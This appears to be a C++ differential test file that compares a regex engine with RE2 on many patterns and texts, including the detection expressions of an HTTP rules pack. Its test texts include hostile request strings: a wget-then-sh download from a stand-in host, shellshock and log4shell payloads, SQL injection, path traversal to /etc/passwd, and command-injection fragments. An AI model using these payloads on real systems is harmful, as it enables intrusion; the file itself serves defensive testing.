// Our engine against Debian's RE2 on the same patterns and texts: both accept or both refuse a
// pattern, and where they accept, they agree on whether it matches and on every submatch.
#include <re2/re2.h>

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

#include "regexp/regexp.h"

namespace regexp {
namespace {

struct Outcome {
  bool compiled = false;
  std::string error;
  bool matched = false;
  std::vector<Span> spans;
};

RE2::Options Re2Options() {
  RE2::Options o;
  o.set_log_errors(false);
  return o;
}

// RE2's result, as positions in the text.
bool Re2Search(const RE2& re, std::string_view text, std::vector<Span>& spans) {
  const int n = re.NumberOfCapturingGroups() + 1;
  std::vector<re2::StringPiece> groups(static_cast<size_t>(n));
  if (!re.Match(re2::StringPiece(text.data(), text.size()), 0, text.size(), RE2::UNANCHORED, groups.data(), n)) {
    return false;
  }
  for (const re2::StringPiece& g : groups) {
    if (g.data() == nullptr) {
      spans.push_back({});
    } else {
      spans.push_back({g.data() - text.data(), g.data() - text.data() + static_cast<std::ptrdiff_t>(g.size())});
    }
  }
  return true;
}

// The pattern with every group made non-capturing: the overall match must not change.
std::string WithoutCaptures(const std::string& pattern) {
  std::string out;
  for (size_t i = 0; i < pattern.size(); ++i) {
    out += pattern[i];
    if (pattern[i] == '\\' && i + 1 < pattern.size()) {
      out += pattern[++i];
    } else if (pattern[i] == '(' && (i + 1 >= pattern.size() || pattern[i + 1] != '?')) {
      out += "?:";
    }
  }
  return out;
}

// RE2 lets a capture group change where a match ends when empty loops nest (lazy inside greedy,
// as in "((?:(b?)*?)*)" on "b", which it matches as "b" while "(?:(?:(b?)*?)*)" matches ""). Such
// texts are left out of the comparison for random patterns; Perl's rule and ours keep the match
// the pattern without captures gives.
bool Re2ChangesWithCaptures(const RE2& with, const RE2& without, const std::string& text) {
  std::vector<Span> a, b;
  const bool ma = Re2Search(with, text, a), mb = Re2Search(without, text, b);
  return ma != mb || (ma && a[0] != b[0]);
}

// Compares one pattern on every text; returns false (after reporting) on the first difference.
bool Agree(const std::string& pattern, const std::vector<std::string>& texts, int* skipped = nullptr) {
  RE2 theirs(pattern, Re2Options());
  auto ours = Regexp::Compile(pattern);
  if (theirs.ok() != ours.has_value()) {
    ADD_FAILURE() << "pattern " << ::testing::PrintToString(pattern) << ": RE2 " << (theirs.ok() ? "accepts" : "refuses: " + theirs.error())
                  << ", ours " << (ours ? "accepts" : "refuses: " + ours.error());
    return false;
  }
  if (!ours) return true;
  const RE2 theirs_plain(WithoutCaptures(pattern), Re2Options());
  auto plain = Regexp::Compile(WithoutCaptures(pattern));
  for (const std::string& text : texts) {
    if (skipped && Re2ChangesWithCaptures(theirs, theirs_plain, text)) {
      ++*skipped;
      const std::vector<Span> a = ours->Search(text), b = plain->Search(text);
      EXPECT_EQ(a.empty() ? Span{} : a[0], b.empty() ? Span{} : b[0]) << pattern << " on " << text;
      continue;
    }
    std::vector<Span> want;
    const bool want_match = Re2Search(theirs, text, want);
    const bool dfa = ours->Match(text);
    const std::vector<Span> got = ours->Search(text);
    if (dfa != want_match || got != want) {
      std::string detail;
      for (const Span& s : want) detail += " (" + std::to_string(s.begin) + "," + std::to_string(s.end) + ")";
      detail += " vs ours";
      for (const Span& s : got) detail += " (" + std::to_string(s.begin) + "," + std::to_string(s.end) + ")";
      ADD_FAILURE() << "pattern " << ::testing::PrintToString(pattern) << " on " << ::testing::PrintToString(text)
                    << ": RE2 " << want_match << detail << "; our DFA " << dfa;
      return false;
    }
  }
  return true;
}

const std::vector<std::string> kTexts = {
    "",
    "a",
    "ab",
    "aaab",
    "abcabc",
    "Hello, World!",
    "foo bar_baz 42",
    "line one\nline two\n",
    "\n\n",
    "GET /cgi-bin/luci/admin HTTP/1.1",
    "/onvif/device_service",
    "/ISAPI/System/deviceInfo",
    "cmd=wget http://x/y.sh; sh y.sh",
    "name=a&cmd=%20curl",
    "/../../etc/passwd",
    "..\\..\\windows\\win.ini",
    "() { :; }; /bin/bash -c id",
    "${jndi:ldap://evil/a}",
    "1 UNION/**/ALL SELECT password",
    "1 union select 2",
    "x; busybox wget",
    "|id",
    "`whoami`",
    "$(curl x)",
    "caf\xC3\xA9 na\xC3\xAFve \xE2\x82\xAC \xF0\x9F\x98\x80",
    "\xCE\x91\xCE\xB2\xCE\xB3 \xD0\x96\xD0\xB8",
    "\xE2\x84\xAA kelvin \xC5\xBF long s",
    "\xFF\xFE bad \xC0\x80 \xED\xA0\x80 \xF4\x90\x80\x80 utf8",
    std::string("nul\0byte", 8),
    "tab\there",
    "aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaab",
};

TEST(Re2Differential, HandWrittenPatterns) {
  const std::vector<std::string> patterns = {
      "", "a", "abc", "a|b", "a|", "|a", "(a)|b", "a*", "a+", "a?", "a*?", "a+?", "a??", "(a*)*", "(a*)+", "(a|b)*",
      "(a*)*b", "(a+)+b", "(a|aa)*b", "(?:a?){5}a{5}", "a{2}", "a{2,}", "a{2,3}", "a{0}", "(a){0}", "a{,2}", "a{",
      "a{1,2}?", "x{0,1000}", "(ab)+", "(a)(b)(c)?", "(a(b(c)))", "(?:a|(b))+", "(a|ab)(c|bcd)(d*)",
      "((a)|b)+", "(a*)(a*)", "(a*?)(a*)", "(a|b)*?c", "(.*)(.*)", ".*", ".+", "(?s).+", "(?s:.)", "(?m)^line",
      "(?m)two$", "^a", "a$", "^$", "(?m)^$", "^", "$", "\\Aab", "ab\\z", "\\bfoo\\b", "\\Bar", "\\b", "\\B",
      "(?i)hello", "(?i)K", "(?i)k", "(?i)s", "(?i)[k-m]", "(?i)[^k]", "(?i)\\W", "(?i)[[:upper:]]+", "(?i)ǅ",
      "(?U)a+", "(?U)a+?", "(?i:A)b", "(?i)a(?-i)b", "(?ims)x", "[abc]", "[^abc]", "[a-z]+", "[]a]", "[^]a]",
      "[a-]", "[-a]", "[a\\-z]", "[\\d\\s]+", "[^\\D]", "[\\w-]+", "[[:alpha:]]+", "[[:^alpha:]]+", "[[:word:]]",
      "[:alpha:]", "\\d+", "\\D+", "\\s+", "\\S+", "\\w+", "\\W+", "\\pL+", "\\p{L}+", "\\p{Lu}", "\\PL+",
      "\\p{^L}+", "\\p{Greek}+", "\\p{Cyrillic}", "\\p{Han}", "\\pN", "\\p{Any}+", "[\\p{Greek}\\d]+", "\\x41",
      "\\x{20AC}", "\\x{1F600}", "\\101", "\\0", "\\012", "\\a\\f\\t\\n\\r\\v", "\\.\\*\\+\\?\\(\\)\\[\\]\\{\\}",
      "\\Q.*\\E+", "\\Qa.b", "\\C", "a\\Cb", ".", "[^a]", "[^\\n]+", "é+", "[é-ü]+", "[\\x{80}-\\x{10FFFF}]+",
      "[^\\x00-\\x7F]+", "€|😀", "(?P<name>a+)", "(?P<n1>a)(?P<n2>b)?", "a.c", "a\\.c", "\\$\\{jndi:",
      "x*y*z*", "(x+x+)+y", "(\\w+\\s?)*$", "^(a+)+$", "(.*a){8}", "(a|b|c|d|e)+f", "[ab]*a[ab]{10}",
      "((((((((((a))))))))))", "(?:(?:(?:a*)*)*)*b", "(|a)*", "(|a)+", "(a|)+", "(?:)", "()", "(()|a)*",
      "[^\\x00-\\x{10FFFF}]", "a[^\\x00-\\x{10FFFF}]|b", "[\\x{E000}-\\x{FFFF}]", "(?i)ß", "(?i)ſ+", "(?i)[^s]+",
      "\\pZ", "\\p{Zs}+", "\\PN+", "(?i)\\p{Lu}+", "(?i)[\\x{100}-\\x{17F}]+", "\\x{D7FF}", "(?m)$\\n^",
      "\\b\\B", "(?U)(a+)(a*)", "(a{2,3}?)(a*)", "[[:^space:][:digit:]]+", "x{2}y{0,}z{1,1}",
      // Refused by both.
      "(", ")", "a)", "(?", "(?x", "(?i", "[", "[a", "[z-a]", "[]", "*", "+a", "?", "{1}", "a**", "a*+", "a+*",
      "a??+", "a{2}{3}", "a{1001}", "a{2,1}", "(?=a)", "(?!a)", "(?<=a)", "(?<!a)", "(?>a)", "\\1", "(a)\\1",
      "\\8", "\\Z", "\\G", "\\q", "\\", "a\\", "\\x", "\\xZ", "\\x{", "\\x{110000}", "\\p{Foo}", "\\pZ{",
      "[[:foo:]]", "[\\b]", "(?P<>a)", "(?P<a-b>x)", "(?P=n)", "(?-)", "(?i-)", "(?--i)",
      "\xFF", "a\xC3", "(?#comment)",
  };
  for (const std::string& p : patterns) Agree(p, kTexts);
}

// Where we refuse on purpose what this RE2 accepts, or accept newer syntax it does not know.
TEST(Re2Differential, IntendedDifferences) {
  struct Case {
    const char* pattern;
    bool ours;
  };
  const Case cases[] = {
      {"(?P<n>a)(?P<n>b)", false},  // two groups of one name cannot be told apart
      {"(?<n>a)", true},            // the newer spelling of (?P<n>a)
      {"(((((((((((((((((((((((((((((((((((((((((((((((((((((((((((((((((a)))))))))))))))))))))))))))))))))))))))))))))))))))))))))))))))))", false},
      {"\\pL{20}", false},  // beyond kMaxProgramSize
  };
  for (const Case& c : cases) {
    RE2 theirs(c.pattern, Re2Options());
    EXPECT_NE(theirs.ok(), c.ours) << c.pattern;
    EXPECT_EQ(Regexp::Compile(c.pattern).has_value(), c.ours) << c.pattern;
  }
}

// The expressions of the default HTTP rules pack, on request texts they are meant to catch and
// on ones they are not.
TEST(Re2Differential, DefaultPackExpressions) {
  const std::vector<std::string> patterns = {
      "^/onvif(?:/|$)",
      "^/(?:webman|webapi)(?:/|$)",
      "^/(?:ISAPI|SDK|doc)(?:/|$)",
      "^/cgi-bin/luci(?:/|$)",
      "^/(?:hp/device|DevMgmt|ipp)(?:/|$)",
      "^/api/",
      "(?i)(?:[;|&]\\s*|\\$\\(|\\x60)\\s*(?:(?:busybox|sudo)\\s+)?(?:/\\S*/)?(?:wget|curl|tftp|sh|bash|ash|python[23]?|perl|nc|netcat|id|whoami)(?:\\s|[;|&\\x60)]|$)",
      "(?i)(?:cmd|command|exec)[\"\\x27]?\\s*[=:]\\s*[\"\\x27]?(?:/\\S*/)?(?:wget|curl|tftp|sh|bash|python[23]?|id|whoami)(?:\\s|[\"\\x27;&]|$)",
      "(?i)(?:\\.\\.[/\\\\]){1,}[^\\r\\n]*(?:etc[/\\\\](?:passwd|shadow)|windows[/\\\\]win.ini)",
      "\\(\\)\\s*\\{[^\\r\\n]*\\};",
      "(?i)\\$\\{jndi:(?:ldap|ldaps|rmi|dns)://",
      "(?i)\\bunion(?:\\s|/\\*.*?\\*/)+(?:all\\s+)?select\\b",
  };
  std::vector<std::string> texts = kTexts;
  for (const char* t : {"GET /api/v1\nuser-agent: () { :; }; echo vulnerable", "/onvif", "/onvifx",
                        "/webapi/entry.cgi", "/SDK/webLanguage", "/doc/page/login.asp", "/hp/device/info",
                        "cmd = \"/bin/busybox wget", "Command:'python3 -c", "exec=id&x=1", "/a/../..\\etc\\shadow",
                        "..%2f..%2fetc%2fpasswd", "${JNDI:LDAPS://x}", "UNION /* c */ /* d */ ALL   SELECT 1",
                        "unionselect", "; WGET http", "&&sh", "a|ncat", "|nc\n"}) {
    texts.emplace_back(t);
  }
  for (const std::string& p : patterns) Agree(p, texts);
}

// Random patterns over a small alphabet, so that the texts hit their corners.
TEST(Re2Differential, RandomPatterns) {
  std::mt19937 rng(20240611);
  auto pick = [&](int n) { return static_cast<int>(rng() % static_cast<unsigned>(n)); };
  const std::vector<std::string> atoms = {"a", "b", "A", ".", "[ab]", "[^a]", "\\w", "\\s", "\\b", "\\B", "^", "$",
                                          "é", "\\n", "(?i:a)", "[a-b\\n]", "(?s:.)", "(?m:^)", "(?m:$)", "\\d", "x"};
  std::function<std::string(int)> gen = [&](int depth) -> std::string {
    if (depth <= 0 || pick(3) == 0) return atoms[static_cast<size_t>(pick(static_cast<int>(atoms.size())))];
    switch (pick(9)) {
      case 0: return gen(depth - 1) + gen(depth - 1);
      case 1: return gen(depth - 1) + "|" + gen(depth - 1);
      case 2: return "(" + gen(depth - 1) + ")";
      case 3: return "(?:" + gen(depth - 1) + ")*";
      case 4: return "(" + gen(depth - 1) + ")+" + (pick(2) ? "?" : "");
      case 5: return "(" + gen(depth - 1) + ")?";
      case 6: return "(" + gen(depth - 1) + "){" + std::to_string(pick(3)) + "," + std::to_string(2 + pick(2)) + "}";
      case 7: return "(" + gen(depth - 1) + ")*?";
      default: return gen(depth - 1) + gen(depth - 1) + gen(depth - 1);
    }
  };
  const std::string alphabet[] = {"a", "b", "A", "\n", " ", "é", "x", "1", "_"};
  std::vector<std::string> texts;
  for (int i = 0; i < 40; ++i) {
    std::string t;
    const int len = pick(9);
    for (int j = 0; j < len; ++j) t += alphabet[pick(9)];
    texts.push_back(t);
  }
  int failures = 0, skipped = 0;
  const int kPatterns = 3000;
  for (int i = 0; i < kPatterns && failures < 5; ++i) {
    std::string p = gen(4);
    if (pick(4) == 0) p = "(?i)" + p;
    if (pick(5) == 0) p = "(?U)" + p;
    if (!Agree(p, texts, &skipped)) ++failures;
  }
  EXPECT_LT(skipped, kPatterns * static_cast<int>(texts.size()) / 100) << "too many texts left out";
}

// Pathological patterns on long texts, where a backtracking engine would not finish.
TEST(Re2Differential, PathologicalOnLongTexts) {
  const std::vector<std::string> texts = {std::string(40 * 1024, 'a'), std::string(20000, 'a') + "b",
                                          std::string(5000, 'x') + "y" + std::string(5000, 'x')};
  for (const char* p : {"(a*)*b", "(a+)+b", "(a|aa)*b", "(x+x+)+y", "^(a+)+$", "(?:a?){30}a{30}",
                               "(.*a){12}", "[ab]*a[ab]{12}", "(a|a?)+b"}) {
    Agree(p, texts);
  }
}

}  // namespace
}  // namespace regexp
